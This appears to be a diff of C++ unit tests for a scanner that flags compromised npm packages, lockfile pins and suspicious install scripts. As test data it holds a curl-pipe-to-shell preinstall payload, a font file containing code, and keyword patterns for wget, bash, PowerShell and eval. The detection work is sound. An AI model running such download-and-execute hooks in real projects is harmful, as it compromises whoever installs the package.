@@ -16,9 +16,8 @@ namespace {
 
 using findings::Severity;
 using ::testing::ElementsAre;
+using ::testing::ElementsAreArray;
 using ::testing::IsEmpty;
-
-constexpr std::string_view kCurlSh = "curl -fsSL https://get.example.test/i | sh";
 
 // A script that scores as machine-obfuscated and runs code.
 std::string ObfuscatedJS() {
@@ -39,11 +38,11 @@ TEST_F(RulesManifestTest, CompromisedDependencies) {
     "optionalDependencies": {"zq-pkg": 2}
   })");
   const auto got = r.CheckPackageJSON(root_);
-  // Sorted by name: the table of the indicator set is visited in name order.
-  EXPECT_THAT(Summary(got), ElementsAre("CRITICAL Compromised npm package: @zq/scoped@3.1.4 || 4",
+  // In name order; the last of the four objects that declares a name decides its text.
+  EXPECT_THAT(Summary(got), ElementsAre("HIGH Compromised npm package: @zq/scoped@3.1.4 || 4",
                                         "CRITICAL Compromised npm package: zq-any@^0.1.0",
                                         "CRITICAL Compromised npm package: zq-clean@9.9.9",
-                                        "WARNING Compromised npm package: zq-pkg@2"));
+                                        "HIGH Compromised npm package: zq-pkg@2"));
   ASSERT_EQ(got.size(), 4u);
   EXPECT_EQ(got[3]->Category, "compromised_package");
   EXPECT_EQ(got[3]->Path, path);
@@ -51,11 +50,91 @@ TEST_F(RulesManifestTest, CompromisedDependencies) {
   EXPECT_EQ(got[3]->Remediation,
             "Remove zq-pkg or pin to a clean version; rm -rf node_modules; check lockfile.");
   EXPECT_EQ(r.FilesChecked, 1);
+}
 
-  // A range that merely contains a listed version is a hit (substring test).
-  Write("package.json", R"({"dependencies": {"zq-pkg": "^11.0.10"}})");
-  EXPECT_THAT(Summary(r.CheckPackageJSON(root_)),
-              ElementsAre("CRITICAL Compromised npm package: zq-pkg@^11.0.10"));
+// A declared range is evaluated as npm would: one that cannot install a listed version is no
+// finding, one that can is HIGH, one that names a listed version exactly is CRITICAL; a
+// lockfile that locks the package decides instead.
+TEST_F(RulesManifestTest, DeclaredRanges) {
+  struct Case {
+    std::string name;  // declared name
+    std::string spec;
+    std::string lock;  // "file\ntext" of a lockfile, or ""
+    std::string want;  // severity, or "" for no finding
+  };
+  const std::string npm_lock_105 =
+      "package-lock.json\n"
+      R"({"packages": {"node_modules/zq-pkg": {"version": "1.0.5"}}})";
+  const std::string npm_lock_200 =
+      "package-lock.json\n"
+      R"({"packages": {"node_modules/zq-pkg": {"version": "2.0.0"}}})";
+  const std::string yarn_lock_101 = "yarn.lock\nzq-pkg@^1.0.0:\n  version \"1.0.1\"\n";
+  const std::string other_lock =
+      "package-lock.json\n"
+      R"({"packages": {"node_modules/left-pad": {"version": "1.0.1"}}})";
+  const std::vector<Case> cases = {
+      {"zq-pkg", "^1.0.0", "", "HIGH"},
+      {"zq-pkg", "^1.0.2", "", ""},
+      {"zq-pkg", "^11.0.10", "", ""},  // holds "1.0.1" as text, admits no listed version
+      {"zq-pkg", "~1.0.0", "", "HIGH"},
+      {"zq-pkg", "~1.0.2", "", ""},
+      {"zq-pkg", "1.x", "", "HIGH"},
+      {"zq-pkg", "3.x", "", ""},
+      {"zq-pkg", "*", "", "HIGH"},
+      {"zq-pkg", "", "", "HIGH"},
+      {"zq-pkg", "1.0.0 - 1.0.5", "", "HIGH"},
+      {"zq-pkg", "1.0.2 - 1.9.9", "", ""},
+      {"zq-pkg", ">=2.0.0", "", "HIGH"},
+      {"zq-pkg", ">2.0.0", "", ""},
+      {"zq-pkg", "<1.0.1", "", ""},
+      {"zq-pkg", "<=1.0.1", "", "HIGH"},
+      {"zq-pkg", "^0.1.0 || ^2.0.0", "", "HIGH"},
+      {"zq-pkg", "^0.1.0 || ^3.0.0", "", ""},
+      {"zq-pkg", "1.0.1", "", "CRITICAL"},
+      {"zq-pkg", "=2.0.0", "", "CRITICAL"},
+      {"zq-pkg", "v1.0.1", "", "CRITICAL"},
+      {"zq-pkg", "latest", "", "HIGH"},  // a dist-tag may point at any release
+      {"zq-pkg", "github:zq/zq-pkg#1.0.1", "", ""},
+      {"zq-pkg", "zq/zq-pkg", "", ""},
+      {"zq-pkg", "file:../zq-pkg", "", ""},
+      {"zq-pkg", "https://x.test/zq-pkg-1.0.1.tgz", "", ""},
+      {"zq-pkg", "workspace:*", "", ""},
+      {"my-pkg", "npm:zq-pkg@^2.0.0", "", "HIGH"},  // an alias installs zq-pkg
+      {"zq-pkg", "npm:left-pad@1.0.1", "", ""},     // and this one does not
+      // Pre-releases are admitted only by a range that names the same release with a tag.
+      {"zq-pre", "^0.1.2", "", ""},
+      {"zq-pre", "^0.1.2-2773.beta.0", "", "HIGH"},
+      {"zq-pre", "0.1.2-2773.beta.0", "", "CRITICAL"},
+      // Every version listed: any declaration.
+      {"zq-any", "file:../zq-any", "", "CRITICAL"},
+      {"zq-any", "^9.0.0", npm_lock_105, "CRITICAL"},
+      // The lockfile decides.
+      {"zq-pkg", "^1.0.0", npm_lock_105, ""},
+      {"zq-pkg", "^3.0.0", npm_lock_200, "CRITICAL"},
+      {"zq-pkg", "^1.0.0", yarn_lock_101, "CRITICAL"},
+      {"zq-pkg", "^1.0.0", other_lock, "HIGH"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name + "@" + c.spec + (c.lock.empty() ? "" : " with " + c.lock));
+    for (const char* lock : {"package-lock.json", "yarn.lock"}) base::fs::Remove(P(lock));
+    if (!c.lock.empty()) {
+      const size_t nl = c.lock.find('\n');
+      Write(c.lock.substr(0, nl), c.lock.substr(nl + 1));
+    }
+    Write("package.json", base::json::Dump({{"dependencies", {{c.name, c.spec}}}}));
+    Repo r = Make();
+    const auto got = r.CheckPackageJSON(root_);
+    if (c.want.empty()) {
+      EXPECT_THAT(got, IsEmpty());
+      continue;
+    }
+    ASSERT_EQ(got.size(), 1u);
+    EXPECT_EQ(Summary(got)[0], c.want + " Compromised npm package: " + c.name + "@" + c.spec);
+    // The scan reads the lockfiles once for both package rules and judges alike.
+    const auto scanned = r.ScanRepo(root_, false);
+    ASSERT_FALSE(scanned.empty());
+    EXPECT_EQ(Summary(scanned)[0], Summary(got)[0]);
+  }
 }
 
 TEST_F(RulesManifestTest, PackageJSONThatDoesNotDecode) {
@@ -84,6 +163,37 @@ TEST_F(RulesManifestTest, PackageJSONThatDoesNotDecode) {
     EXPECT_EQ(r.CheckPackageJSON(root_).size(), c.found) << c.name;
   }
   EXPECT_EQ(r.FilesChecked, static_cast<int64_t>(cases.size()));
+}
+
+// npm reads a manifest with a byte-order mark and any nesting: so does the rule, and a deep
+// member beside the payload hides nothing.
+TEST_F(RulesManifestTest, PackageJSONAsNpmReadsIt) {
+  const std::string payload =
+      R"("dependencies": {"zq-pkg": "1.0.1"}, "scripts": {"preinstall": ")" + std::string(kCurlSh) +
+      R"("})";
+  const std::string deep = std::string(10001, '[') + std::string(10001, ']');
+  struct Case {
+    std::string name, text;
+  };
+  const std::vector<Case> cases = {
+      {"byte-order mark", "\xEF\xBB\xBF{" + payload + "}"},
+      {"a member 10,001 deep", R"({"x": )" + deep + ", " + payload + "}"},
+      {"a dependency value 10,001 deep",
+       R"({"devDependencies": {"zq-any": )" + deep + "}, " + payload + "}"},
+  };
+  Repo r = Make();
+  for (const auto& c : cases) {
+    Write("package.json", c.text);
+    const auto got = r.CheckPackageJSON(root_);
+    std::vector<std::string> summary = Summary(got);
+    if (c.name == "a dependency value 10,001 deep") {
+      EXPECT_EQ(summary.front(), "CRITICAL Compromised npm package: zq-any@<nested>");
+      summary.erase(summary.begin());
+    }
+    EXPECT_THAT(summary, ElementsAre("CRITICAL Compromised npm package: zq-pkg@1.0.1",
+                                     "CRITICAL preinstall script downloads and runs code"))
+        << c.name;
+  }
 }
 
 TEST_F(RulesManifestTest, InstallScripts) {
@@ -131,28 +241,12 @@ TEST_F(RulesManifestTest, SuspiciousScriptExpression) {
     bool found;
   };
   const std::vector<Case> cases = {
-      {"NODE   -e 1", true},
-      {"wget -q x", true},
-      {"cp a.WOFF b", true},
-      {"cat x.woff2", true},
-      {"cat words.dict", true},
-      {"bash  -c ls", true},
-      {"PowerShell -nop", true},
-      {"start.bat", true},
-      {"atob(x)", true},
-      {"eval(x)", true},
-      {"x.vercel.app", true},
-      {"node index.js", false},
-      {"xvercelxapp", false},
-      {"bash -lc ls", false},
-      {"node-gyp rebuild", false},
+      {"NODE   -e 1", true},     {"wget -q x", true},      {"cp a.WOFF b", true},
+      {"cat x.woff2", true},     {"cat words.dict", true}, {"bash  -c ls", true},
+      {"PowerShell -nop", true}, {"start.bat", true},      {"atob(x)", true},
+      {"eval(x)", true},         {"x.vercel.app", true},   {"node index.js", false},
+      {"xvercelxapp", false},    {"bash -lc ls", false},   {"node-gyp rebuild", false},
       {"husky install", false},
-      // Inline code that only requires a file of the package (core-js).
-      {R"x(node -e "try{require('./postinstall')}catch(e){}")x", false},
-      {R"x(node -e "require('../lib/setup.js')")x", false},
-      {R"x(node -e "require('./x');fetch(1)")x", true},
-      {R"x(node -e "require('fs')")x", true},
-      {R"x(node -e "try{require('./x')}catch(e){}" && cat x.woff2)x", true},
   };
   for (const auto& c : cases) {
     base::json::Json j = {{"scripts", {{"install", c.script}}}};
@@ -164,40 +258,144 @@ TEST_F(RulesManifestTest, SuspiciousScriptExpression) {
   }
 }
 
+// Every current lockfile form of npm, Yarn, pnpm and bun, each with the pin read from where the
+// package manager writes it.
+// Inline code that only requires a script of the package by a "./" path, as core-js's
+// postinstall does, is not suspicious; the file it starts is checked either way.
+TEST_F(RulesManifestTest, RequireExemption) {
+  Write("postinstall.js", ObfuscatedJS());
+  Write("assets/fa-solid-400.woff2", "global['_V']='8-st1';require('child_process');\n");
+  struct Case {
+    std::string script;
+    std::vector<std::string> want;  // "SEVERITY title" of the findings
+  };
+  const std::string suspicious = "HIGH Suspicious postinstall script";
+  const std::string obfuscated = "HIGH Obfuscated postinstall script: postinstall.js";
+  const std::vector<Case> cases = {
+      {R"x(node -e "try{require('./postinstall')}catch(e){}")x", {obfuscated}},
+      {R"x(node -e "try { require('./postinstall.js'); } catch (e) {}")x", {obfuscated}},
+      {R"x(node -e "require('./lib/post')")x", {}},
+      {R"x(node -e 'require("./lib/post.js")')x", {}},
+      {R"x(node -e "require('./assets/fa-solid-400.woff2')")x",
+       {"CRITICAL Font file contains code: fa-solid-400.woff2", suspicious}},
+      {R"x(node -e "require('../../../../tmp/evil')")x", {suspicious}},
+      {R"x(node -e "require('../lib/setup.js')")x", {suspicious}},
+      {R"x(node -e "require('./a/../../x')")x", {suspicious}},
+      {R"x(node -e "require('./x.json')")x", {suspicious}},
+      {R"x(node -e "require('./x');fetch(1)")x", {suspicious}},
+      {R"x(node -e "require('fs')")x", {suspicious}},
+      {R"x(node -e "try{require('./x')}" )x", {suspicious}},
+      {R"x(node -e "try{require('./x')}catch(e){}" && cat x.woff2)x", {suspicious}},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.script);
+    base::json::Json j = {{"scripts", {{"postinstall", c.script}}}};
+    Write("package.json", base::json::Dump(j));
+    Repo r = Make();
+    EXPECT_THAT(Summary(r.CheckPackageJSON(root_)), ElementsAreArray(c.want));
+  }
+}
+
 TEST_F(RulesManifestTest, LockfilePinForms) {
   Repo r = Make();
   struct Case {
     std::string name;
     std::string lock;
     std::string text;
-    std::string title;  // "": no finding
+    std::string pinned;  // name@version of the finding, "" for none
   };
   const std::vector<Case> cases = {
-      {"name@version", "yarn.lock", "zq-pkg@2.0.0:\n  version \"2.0.0\"\n",
-       "Compromised package pinned in yarn.lock: zq-pkg@2.0.0"},
-      {"key with string value", "package-lock.json", R"({"dependencies": {"zq-pkg": "1.0.1"}})",
-       "Compromised package pinned in package-lock.json: zq-pkg@1.0.1"},
-      {"slash form", "pnpm-lock.yaml", "packages:\n  /@zq/scoped/3.1.4:\n",
-       "Compromised package pinned in pnpm-lock.yaml: @zq/scoped@3.1.4"},
-      {"registry tarball", "package-lock.json",
-       R"("resolved": "https://registry.npmjs.org/@zq/scoped/-/scoped-3.1.4.tgz")",
-       "Compromised package pinned in package-lock.json: @zq/scoped@3.1.4"},
-      {"any version", "bun.lock", "\"zq-any\": [\"zq-any@0.0.1\"]",
-       "Compromised package pinned in bun.lock: zq-any@any"},
-      {"a clean version", "package-lock.json",
-       R"({"node_modules/zq-pkg": {"version": "1.0.2", "resolved": "https://r/zq-pkg/-/zq-pkg-1.0.2.tgz"}})",
+      // npm v2/v3: "packages" keyed by install path, the version alone is enough.
+      {"npm v3 version only", "package-lock.json",
+       R"({"lockfileVersion": 3, "packages": {"": {"dependencies": {"zq-pkg": "^1.0.0"}},
+           "node_modules/zq-pkg": {"version": "1.0.1"}}})",
+       "zq-pkg@1.0.1"},
+      {"npm v2 nested and scoped", "package-lock.json",
+       R"({"lockfileVersion": 2, "packages": {"node_modules/a/node_modules/@zq/scoped":
+           {"version": "3.1.4", "dev": true}}})",
+       "@zq/scoped@3.1.4"},
+      {"npm v3 alias", "package-lock.json",
+       R"({"packages": {"node_modules/my-pkg": {"name": "zq-pkg", "version": "2.0.0"}}})",
+       "zq-pkg@2.0.0"},
+      {"npm v1 nested dependencies", "package-lock.json",
+       R"({"lockfileVersion": 1, "dependencies": {"a": {"version": "1.0.0",
+           "requires": {"zq-pkg": "2.0.0"}, "dependencies": {"zq-pkg": {"version": "2.0.0"}}}}})",
+       "zq-pkg@2.0.0"},
+      {"npm v1 alias", "package-lock.json",
+       R"({"dependencies": {"my-pkg": {"version": "npm:zq-pkg@1.0.1"}}})", "zq-pkg@1.0.1"},
+      {"npm: a declared range is no pin", "package-lock.json",
+       R"({"packages": {"": {"dependencies": {"zq-pkg": "1.0.1"}},
+           "node_modules/zq-pkg": {"version": "1.0.10"}}})",
        ""},
-      {"key form needs the exact spacing", "package-lock.json", R"({"zq-pkg":"1.0.1"})", ""},
-      {"version without the name", "yarn.lock", "other@1.0.1\n", ""},
+      {"npm: a longer name", "package-lock.json",
+       R"({"packages": {"node_modules/zq-pkg-extra": {"version": "1.0.1"}}})", ""},
+      {"npm: not JSON, a registry tarball", "package-lock.json",
+       R"(<<< "resolved": "https://registry.npmjs.org/@zq/scoped/-/scoped-3.1.4.tgz")",
+       "@zq/scoped@3.1.4"},
+      {"a tarball of another scope", "package-lock.json",
+       R"({"x": "https://registry.npmjs.org/@other/zq-pkg/-/zq-pkg-1.0.1.tgz"})", ""},
+      // Yarn 1.
+      {"yarn 1", "yarn.lock",
+       "# yarn lockfile v1\n\n\"zq-pkg@^1.0.0\", zq-pkg@~1.0.1:\n  version \"1.0.1\"\n",
+       "zq-pkg@1.0.1"},
+      {"yarn 1: a dependency line is no pin", "yarn.lock",
+       "zq-pkg@^1.0.1:\n  version \"1.0.5\"\n  dependencies:\n    version \"2.0.0\"\n", ""},
+      {"yarn 1 alias", "yarn.lock", "my-pkg@npm:zq-pkg@^2.0.0:\n  version \"2.0.0\"\n",
+       "zq-pkg@2.0.0"},
+      // Yarn 2+.
+      {"yarn 2+", "yarn.lock",
+       "__metadata:\n  version: 6\n\n\"zq-pkg@npm:^2.0.0\":\n  version: 2.0.0\n"
+       "  resolution: \"zq-pkg@npm:2.0.0\"\n",
+       "zq-pkg@2.0.0"},
+      {"yarn 2+ list and alias", "yarn.lock",
+       "\"my-pkg@npm:zq-pkg@^1.0.0, my-pkg@npm:zq-pkg@~1.0.1\":\n  version: 1.0.1\n"
+       "  resolution: \"zq-pkg@npm:1.0.1\"\n",
+       "zq-pkg@1.0.1"},
+      {"yarn 2+ scoped", "yarn.lock",
+       "\"@zq/scoped@npm:3.1.4\":\n  version: 3.1.4\n  resolution: \"@zq/scoped@npm:3.1.4\"\n",
+       "@zq/scoped@3.1.4"},
+      {"yarn 2+ clean", "yarn.lock",
+       "\"zq-pkg@npm:^1.0.1\":\n  version: 1.0.2\n  resolution: \"zq-pkg@npm:1.0.2\"\n", ""},
+      // pnpm lockfile 5 (/name/version), 6 (/name@version) and 9 (name@version).
+      {"pnpm 5", "pnpm-lock.yaml",
+       "lockfileVersion: 5.4\npackages:\n  /zq-pkg/1.0.1:\n    resolution: {integrity: x}\n",
+       "zq-pkg@1.0.1"},
+      {"pnpm 5 scoped with a peer", "pnpm-lock.yaml",
+       "packages:\n  /@zq/scoped/3.1.4_react@18.2.0:\n    dev: false\n", "@zq/scoped@3.1.4"},
+      {"pnpm 6", "pnpm-lock.yaml", "lockfileVersion: '6.0'\npackages:\n  /zq-pkg@2.0.0:\n",
+       "zq-pkg@2.0.0"},
+      {"pnpm 6 scoped with a peer", "pnpm-lock.yaml",
+       "packages:\n  /@zq/scoped@3.1.4(react@18.2.0):\n", "@zq/scoped@3.1.4"},
+      {"pnpm 9", "pnpm-lock.yaml",
+       "lockfileVersion: '9.0'\nimporters:\n  .:\n    dependencies:\n      zq-pkg:\n"
+       "        specifier: ^1.0.0\n        version: 1.0.1\npackages:\n  zq-pkg@1.0.1:\n"
+       "    resolution: {integrity: x}\nsnapshots:\n  zq-pkg@1.0.1: {}\n",
+       "zq-pkg@1.0.1"},
+      {"pnpm 9 quoted scoped", "pnpm-lock.yaml", "packages:\n  '@zq/scoped@3.1.4':\n",
+       "@zq/scoped@3.1.4"},
+      {"pnpm 9 clean", "pnpm-lock.yaml",
+       "importers:\n  .:\n    dependencies:\n      zq-pkg:\n        specifier: 1.0.1\n"
+       "packages:\n  zq-pkg@1.0.10:\n",
+       ""},
+      // bun.lock: the first element of a "packages" entry.
+      {"bun", "bun.lock",
+       "{\n  \"lockfileVersion\": 1,\n  \"workspaces\": {\"\": {\"dependencies\": "
+       "{\"zq-pkg\": \"1.0.1\",},},},\n  \"packages\": {\n"
+       "    \"zq-pkg\": [\"zq-pkg@2.0.0\", \"\", {}, \"sha512-x\"],\n  },\n}\n",
+       "zq-pkg@2.0.0"},
+      {"bun alias", "bun.lock", "    \"my-pkg\": [\"zq-pkg@1.0.1\", \"\", {}, \"sha512-x\"],\n",
+       "zq-pkg@1.0.1"},
+      {"any version", "bun.lock", "\"zq-any\": [\"zq-any@0.0.1\"]", "zq-any@any"},
   };
   for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
     const std::string path = Write(c.lock, c.text);
     const auto got = r.CheckLockfiles(root_);
-    if (c.title.empty()) {
-      EXPECT_THAT(got, IsEmpty()) << c.name;
+    if (c.pinned.empty()) {
+      EXPECT_THAT(got, IsEmpty());
     } else {
-      ASSERT_EQ(got.size(), 1u) << c.name;
-      EXPECT_EQ(got[0]->Title, c.title) << c.name;
+      ASSERT_EQ(got.size(), 1u);
+      EXPECT_EQ(got[0]->Title, "Compromised package pinned in " + c.lock + ": " + c.pinned);
       EXPECT_EQ(got[0]->Severity, Severity::kCritical);
       EXPECT_EQ(got[0]->Category, "compromised_package");
       EXPECT_EQ(got[0]->Path, path);
@@ -206,11 +404,33 @@ TEST_F(RulesManifestTest, LockfilePinForms) {
   }
 }
 
+// The forms seen missed in real trees, with the built-in indicators.
+TEST_F(RulesManifestTest, BuiltinIndicatorsInLockfiles) {
+  auto builtin = iocs::Parse(iocs::Bundled(), "bundled");
+  ASSERT_TRUE(builtin.has_value());
+  iocs_ = *builtin;
+  Write("package.json", R"({"dependencies": {"chalk": "^5.0.0", "debug": "^4.3.0",
+                                             "axios": "^1.13.0"}})");
+  Write("yarn.lock",
+        "__metadata:\n  version: 8\n\n\"chalk@npm:^5.0.0\":\n  version: 5.6.1\n"
+        "  resolution: \"chalk@npm:5.6.1\"\n\n\"axios@npm:^1.13.0\":\n  version: 1.13.2\n"
+        "  resolution: \"axios@npm:1.13.2\"\n");
+  Write("package-lock.json",
+        R"({"lockfileVersion": 3, "packages": {"node_modules/debug": {"version": "4.4.2"}}})");
+  Repo r = Make();
+  EXPECT_THAT(Summary(r.ScanRepo(root_, false)),
+              ElementsAre("CRITICAL Compromised npm package: chalk@^5.0.0",
+                          "CRITICAL Compromised npm package: debug@^4.3.0",
+                          "CRITICAL Compromised package pinned in package-lock.json: debug@4.4.2",
+                          "CRITICAL Compromised package pinned in yarn.lock: chalk@5.6.1"));
+}
+
 TEST_F(RulesManifestTest, LockfilesOneFindingPerPackageAndFile) {
   Repo r = Make();
-  // Both listed versions pinned: the first in list order is named, once.
-  Write("yarn.lock", "zq-pkg@1.0.1\nzq-pkg@2.0.0\n");
-  Write("package-lock.json", "\"zq-pkg\": \"2.0.0\"");
+  // Both listed versions locked: the first in list order is named, once.
+  Write("yarn.lock",
+        "zq-pkg@^2.0.0:\n  version \"2.0.0\"\n\nzq-pkg@^1.0.0:\n  version \"1.0.1\"\n");
+  Write("package-lock.json", R"({"packages": {"node_modules/zq-pkg": {"version": "2.0.0"}}})");
   Write("pnpm-lock.yaml", "");  // empty: skipped
   const auto got = r.CheckLockfiles(root_);
   EXPECT_THAT(Summary(got),
@@ -328,7 +548,7 @@ TEST_F(RulesManifestTest, ScanRepoAndScanFile) {
   Repo r = Make();
   const std::string env = Write(".env", "TOKEN=x");
   const std::string pkg = Write("package.json", R"({"dependencies": {"zq-any": "1"}})");
-  const std::string lock = Write("yarn.lock", "zq-any@1:\n");
+  const std::string lock = Write("yarn.lock", "zq-any@1:\n  version \"1.0.0\"\n");
   const std::string go = Write("go.mod", std::string(kGoModule) + "\n");
   const std::string worm = Write(kWormFile, "");
   const auto got = r.ScanRepo(root_, false);
@@ -358,15 +578,21 @@ TEST(RulesManifestBench, DISABLED_CleanTree) {
   r.Deep = true;
   int folders = 0;
   std::vector<std::string> bad;
+  // An installed package's own declarations were resolved by the root's lockfile, which the
+  // root's scan judges: alone, a range that admits a listed release is HIGH by design.
   auto check = [&](const findings::Findings& list) {
     for (const auto& f : list) {
-      if (f->Severity >= Severity::kHigh) {
+      const bool installed_range = f->Category == "compromised_package" &&
+                                   f->Severity == Severity::kHigh &&
+                                   f->Path.find("/node_modules/") != std::string::npos;
+      if (f->Severity >= Severity::kHigh && !installed_range) {
         bad.push_back(std::string(findings::String(f->Severity)) + " " + f->Title + " @" + f->Path);
       }
     }
   };
   // Every folder of the tree, as a project root would be scanned.
-  r.walkDirs(bench, [&](const std::string& dir, const std::vector<base::fs::DirEntry>&) {
+  r.walkDirs(bench, [&](const WalkFolder& folder) {
+    const std::string& dir = folder.Path;
     ++folders;
     check(r.CheckWormFiles(dir));
     check(r.CheckPackageJSON(dir));
